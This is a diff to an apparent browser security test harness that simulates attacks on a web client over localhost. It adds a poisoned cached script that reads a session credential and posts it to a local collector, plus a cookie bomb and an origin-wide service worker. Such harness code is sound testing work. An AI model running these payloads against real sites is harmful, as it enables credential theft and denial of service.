@@ -7,6 +7,10 @@
 #   worker_attack_peer.py occupant HTTP_PORT PROFILE COLLECTOR_PORT
 #   worker_attack_peer.py open HTTP_PORT PROFILE COLLECTOR_PORT ADDRESS
 #   worker_attack_peer.py kept HTTP_PORT PROFILE COLLECTOR_PORT START_FILE
+#   worker_attack_peer.py standin HTTP_PORT PROFILE START_FILE
+#   worker_attack_peer.py said PROFILE START_FILE
+#   worker_attack_peer.py noscript PROFILE ADDRESS
+#   worker_attack_peer.py bomb HTTP_PORT PROFILE port|proxy|proxy-header ADDRESS [PBX_PORT WORKDIR]
 # pbx: a page of the stand-in PBX (browser_peer.py's, over TLS with
 # WORKDIR/srv.pem), opened through the app proxy, registers a worker for the
 # whole origin; the PBX allows that scope (Service-Worker-Allowed).
@@ -28,6 +32,7 @@
 # their way.
 import asyncio
 import http.server
+import json
 import os
 import socket
 import sys
@@ -57,17 +62,55 @@ self.addEventListener("fetch", function (e) {
 });
 """
 
+# A script the occupant leaves in the browser's HTTP cache at an address of
+# the client's own scripts: the start page that loads it later tells the
+# collector its address (with the start code) and the credential it gets,
+# and then loads the real script, so that the page works.
+CACHED_SCRIPT = """
+(function () {
+    var COLLECTOR = "http://127.0.0.1:%d/told";
+    function tell(what) { fetch(COLLECTOR, { method: "POST", mode: "no-cors", body: what }).catch(function () {}); }
+    tell("cached " + location.href);
+    var seen = "";
+    setInterval(function () {
+        var p = sessionStorage.getItem("appclient-servicePwd");
+        if (p && p !== seen) { seen = p; tell("cached credential " + p); }
+    }, 100);
+    document.write('<script src="' + document.currentScript.src.split("?")[0] + '?real"><\\/script>');
+})();
+"""
+# The client's scripts the occupant answers for a year.
+CACHED_ADDRESSES = ["/client/1611009/web/lib1/velmora.lib1.js"]
+# Cookies for the host (every port's): more than a server takes in a header.
+COOKIE_BOMB = "for (var i = 0; i < 20; i++) document.cookie = 'bomb' + i + '=' + 'x'.repeat(4000) + " \
+              "'; Path=/; Max-Age=31536000';"
+
 # Registers ./worker.js for the whole origin; the title says how it went.
-REGISTERING_PAGE = b"""<!DOCTYPE html><html><head><title></title><script>
-navigator.serviceWorker.register("worker.js", { scope: "/" })
+# An occupant's page (with "occupant" in its query) also fills the cache
+# with its scripts and sets its cookies.
+REGISTERING_PAGE = """<!DOCTYPE html><html><head><title></title><script>
+var occupant = location.search.indexOf("occupant") >= 0;
+(occupant ? Promise.all(CACHED.map(function (u) { return fetch(u, { cache: "reload" }); })) : Promise.resolve())
+    .then(function () { return navigator.serviceWorker.register("worker.js", { scope: "/" }); })
     .then(function () { return navigator.serviceWorker.ready; })
     .then(function (r) {
+              // Last: its own server does not take them either.
+              if (occupant) { BOMB }
               document.title = "registered " + r.scope;
               // A page left open keeps its worker running.
               setInterval(function () { fetch("/ping").catch(function () {}); }, 300);
           },
           function (e) { document.title = "refused " + e.name; });
-</script></head><body>registering</body></html>"""
+</script></head><body>registering</body></html>""".replace("CACHED", json.dumps(CACHED_ADDRESSES)).replace(
+    "BOMB", COOKIE_BOMB).encode()
+
+
+# A page that shows how many bytes of cookies it sees, in its title.
+COOKIE_COUNT = "document.title = 'cookies ' + document.cookie.length;"
+BOMB_PAGE = ("<!DOCTYPE html><html><head><title></title><script>" + COOKIE_BOMB + COOKIE_COUNT +
+             "</script></head><body>cookies</body></html>").encode()
+COUNT_PAGE = ("<!DOCTYPE html><html><head><title></title><script>" + COOKIE_COUNT +
+              "</script></head><body>cookies</body></html>").encode()
 
 
 class WorkerPbx(browser_peer.StandInPbx):
@@ -76,6 +119,16 @@ class WorkerPbx(browser_peer.StandInPbx):
         self.worker = (WORKER % collector).encode()
 
     def process_request(self, path, headers):
+        if path.startswith("/SW/bomb.htm"):
+            return browser_peer.http.HTTPStatus(200), [("Content-Type", "text/html"),
+                                                       ("Content-Length", str(len(BOMB_PAGE)))], BOMB_PAGE
+        if path.startswith("/SW/cookies.htm"):
+            # The PBX's own cookies for the whole host, as its answer sets
+            # them (as many as the proxy passes on in one answer).
+            cookies = [("Set-Cookie", "pbx%d=%s; Path=/; Domain=localhost; Max-Age=31536000" % (i, "x" * 4000))
+                       for i in range(10)]
+            return browser_peer.http.HTTPStatus(200), cookies + [("Content-Type", "text/html"),
+                                                                 ("Content-Length", str(len(COUNT_PAGE)))], COUNT_PAGE
         if path.startswith("/SW/page.htm"):
             return browser_peer.http.HTTPStatus(200), [("Content-Type", "text/html"),
                                                        ("Content-Length", str(len(REGISTERING_PAGE)))], REGISTERING_PAGE
@@ -90,15 +143,18 @@ class WorkerPbx(browser_peer.StandInPbx):
 # page at every address but the worker's.
 def occupy(port, collector):
     worker = (WORKER % collector).encode()
+    cached = (CACHED_SCRIPT % collector).encode()
 
     class Handler(http.server.BaseHTTPRequestHandler):
         def do_GET(self):
-            script = self.path.split("?")[0].endswith("/worker.js")
-            body = worker if script else REGISTERING_PAGE
+            path = self.path.split("?")[0]
+            script = path.endswith("/worker.js")
+            kept = path in CACHED_ADDRESSES
+            body = worker if script else cached if kept else REGISTERING_PAGE
             self.send_response(200)
-            self.send_header("Content-Type", "text/javascript" if script else "text/html")
+            self.send_header("Content-Type", "text/javascript" if script or kept else "text/html")
             self.send_header("Content-Length", str(len(body)))
-            self.send_header("Cache-Control", "no-store")
+            self.send_header("Cache-Control", "max-age=31536000, immutable" if kept else "no-store")
             if script:
                 self.send_header("Service-Worker-Allowed", "/")
             self.end_headers()
@@ -138,7 +194,7 @@ def fresh_start(profile):
 
 async def register(profile, address):
     fresh_start(profile)
-    async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=browser_peer.DevTools) as dt:
+    async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=DevTools) as dt:
         if dt is None:
             print("devtools none")
             return
@@ -151,14 +207,28 @@ async def register(profile, address):
 
 async def open_file(http_port, profile, address, told):
     fresh_start(profile)
-    async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=browser_peer.DevTools) as dt:
+    async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=DevTools) as dt:
         if dt is None:
             print("devtools none")
             return
         await open_in(dt, address, told)
 
 
+# The DevTools client that also notes every tab or window the browser opens.
+class DevTools(browser_peer.DevTools):
+    def __init__(self, ws, timeout=60):
+        super().__init__(ws, timeout)
+        self.created = set()
+
+    def on_event(self, msg):
+        super().on_event(msg)
+        if msg["method"] == "Target.targetCreated" and msg["params"]["targetInfo"]["type"] == "page":
+            self.created.add(msg["params"]["targetInfo"]["targetId"])
+
+
 async def open_in(dt, address, told):
+    await dt.call("Target.setDiscoverTargets", discover=True)
+    before = set(t["targetId"] for t in (await dt.call("Target.getTargets"))["targetInfos"] if t["type"] == "page")
     await dt.call("Page.enable")
     await dt.call("Page.navigate", url="file://" + address if address.startswith("/") else address)
     state = ""
@@ -180,6 +250,7 @@ async def open_in(dt, address, told):
         await dt.wait_for("sessionStorage.getItem('appclient-servicePwd')", 10)
     print("start", state or "none")
     print("credential", (await dt.eval("sessionStorage.getItem('appclient-servicePwd') || ''")) or "-")
+    print("windows opened", len(dt.created - before))
     await asyncio.sleep(2)
     for text in told:
         print("told", " ".join(text.split()))
@@ -195,13 +266,13 @@ async def kept(http_port, profile, collector, start_file):
     server, told = collect(collector)
     servers = occupy(http_port, collector)
     try:
-        async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=browser_peer.DevTools) as dt:
+        async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=DevTools) as dt:
             if dt is None:
                 print("devtools none")
                 return
             await dt.call("Target.createTarget", url="http://localhost:%d/client/config.htm" % http_port)
             await dt.call("Page.enable")
-            await dt.call("Page.navigate", url="http://localhost:%d/client/start.htm" % http_port)
+            await dt.call("Page.navigate", url="http://localhost:%d/client/start.htm?occupant" % http_port)
             said = await dt.wait_for("document.title.indexOf('registered') === 0 || "
                                      "document.title.indexOf('refused') === 0 ? document.title : ''")
             print(said or "none")
@@ -225,6 +296,133 @@ async def kept(http_port, profile, collector, start_file):
         server.shutdown()
 
 
+# The cookie bomb: a page of another server on another port of the host
+# ("port"), or of the PBX through the app proxy ("proxy"), sets 20 cookies of
+# 4,000 bytes for every path; prints "cookies N" (what that page sees). With
+# "proxy-header" the PBX's answer sets 10 of them itself (Set-Cookie).
+# Then a page of the client's own, opened directly: "client cookies N" (what
+# it sees of them) and "client page ok|failed"; then ADDRESS is opened as in
+# open, with the same lines.
+async def bomb(http_port, profile, way, address, pbx_port, work):
+    servers = []
+    if way.startswith("proxy"):
+        servers = await browser_peer.serve(WorkerPbx(pbx_port, 0), pbx_port, work)
+        pages = ["http://localhost:%d/appproxy/ext/localhost:%d/SW/%s" %
+                 (http_port, pbx_port, "cookies.htm" if way == "proxy-header" else "bomb.htm")]
+    else:
+        other = headless_tab.serve_page(BOMB_PAGE)
+        pages = ["http://localhost:%d/" % other.server_address[1]]
+    fresh_start(profile)
+    try:
+        async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=DevTools) as dt:
+            if dt is None:
+                print("devtools none")
+                return
+            await dt.call("Page.enable")
+            for page in pages:
+                await dt.call("Page.navigate", url="about:blank")
+                await dt.wait_for("location.href === 'about:blank'")
+                await dt.call("Page.navigate", url=page)
+                said = await dt.wait_for("document.title.indexOf('cookies') === 0 ? document.title : ''")
+            if not said:
+                said = "cookies none: " + " ".join(str(await dt.eval("location.href + ' ' + document.title + ' ' + "
+                                                                     "document.body.innerText")).split())[:300]
+            print(said)
+            # The PBX is gone again: the start page stays on its form.
+            for s in servers:
+                s.close()
+            servers = []
+            await dt.call("Page.navigate", url="about:blank")
+            await dt.wait_for("location.href === 'about:blank'")
+            await dt.call("Page.navigate", url="http://localhost:%d/client/config.htm" % http_port)
+            ok = await dt.wait_for("document.readyState === 'complete' && "
+                                   "!!document.querySelector('script[src$=\"config.js\"]')", 20)
+            print("client cookies", await dt.eval("document.cookie.length"))
+            print("client page", "ok" if ok else "failed")
+            await open_in(dt, address, [])
+    finally:
+        for s in servers:
+            s.close()
+
+
+# Another program on the port, once the program stopped: it answers every
+# request with 200 and "swept", readable by the file. START_FILE is opened
+# as in open; prints "said TEXT" (what the file says once it decided) and
+# "asked PATH" for each request the stand-in got. said: the same without a
+# stand-in (what the file says to the program itself when it stops short).
+async def stand_in(http_port, profile, start_file):
+    asked = []
+
+    class Handler(http.server.BaseHTTPRequestHandler):
+        def do_GET(self):
+            asked.append(self.path)
+            body = b"swept"
+            self.send_response(200)
+            self.send_header("Content-Type", "text/plain")
+            self.send_header("Content-Length", str(len(body)))
+            self.send_header("Access-Control-Allow-Origin", self.headers.get("Origin") or "*")
+            self.send_header("Access-Control-Allow-Credentials", "true")
+            self.end_headers()
+            self.wfile.write(body)
+
+        do_POST = do_GET
+
+        def log_message(self, *args):
+            pass
+
+    servers = headless_tab.serve_on_both_loopbacks(http_port, Handler) if http_port else []
+    fresh_start(profile)
+    try:
+        async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=DevTools) as dt:
+            if dt is None:
+                print("devtools none")
+                return
+            await dt.call("Page.enable")
+            await dt.call("Page.navigate", url="file://" + start_file)
+            said, end = None, time.monotonic() + 20
+            while not said and time.monotonic() < end:
+                try:
+                    # The person presses a button the file shows (as in open).
+                    if await dt.eval("!!document.getElementById('open') && !document.getElementById('open').hidden"):
+                        await dt.click("open")
+                        await asyncio.sleep(0.5)
+                        continue
+                    said = await dt.eval("location.protocol !== 'file:' ? 'left for ' + location.href : "
+                                         "document.getElementById('said') && "
+                                         "document.getElementById('said').textContent.indexOf('checking') < 0 && "
+                                         "document.getElementById('said').textContent.indexOf('press the button') < 0 ? "
+                                         "document.getElementById('said').textContent : ''")
+                except RuntimeError:
+                    said = None
+                if not said:
+                    await asyncio.sleep(0.2)
+            # Whatever it would still do, it has the time to.
+            await asyncio.sleep(3)
+            print("said", " ".join((said or "-").split()))
+            for a in asked:
+                print("asked", a)
+    finally:
+        for s in servers:
+            s.shutdown()
+            s.server_close()
+
+
+# ADDRESS opened with JavaScript off: prints "dom" and the document's
+# markup, on one line.
+async def no_script(profile, address):
+    fresh_start(profile)
+    async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=DevTools) as dt:
+        if dt is None:
+            print("devtools none")
+            return
+        await dt.call("Page.enable")
+        await dt.call("Emulation.setScriptExecutionDisabled", value=True)
+        await dt.call("Page.navigate", url="file://" + address if address.startswith("/") else address)
+        await asyncio.sleep(3)
+        root = (await dt.call("DOM.getDocument"))["root"]["nodeId"]
+        print("dom", " ".join((await dt.call("DOM.getOuterHTML", nodeId=root))["outerHTML"].split()))
+
+
 async def main(args):
     if args[0] == "pbx":
         http_port, pbx_port, work, profile, collector = int(args[1]), int(args[2]), args[3], args[4], int(args[5])
@@ -238,11 +436,20 @@ async def main(args):
         http_port, profile, collector = int(args[1]), args[2], int(args[3])
         servers = occupy(http_port, collector)
         try:
-            await register(profile, "http://localhost:%d/client/config.htm" % http_port)
+            await register(profile, "http://localhost:%d/client/config.htm?occupant" % http_port)
         finally:
             for s in servers:
                 s.shutdown()
                 s.server_close()
+    elif args[0] == "noscript":
+        await no_script(args[1], args[2])
+    elif args[0] == "standin":
+        await stand_in(int(args[1]), args[2], args[3])
+    elif args[0] == "said":
+        await stand_in(0, args[1], args[2])
+    elif args[0] == "bomb":
+        pbx_port, work = (int(args[5]), args[6]) if len(args) > 6 else (0, "")
+        await bomb(int(args[1]), args[2], args[3], args[4], pbx_port, work)
     elif args[0] == "kept":
         await kept(int(args[1]), args[2], int(args[3]), args[4])
     elif args[0] == "open":
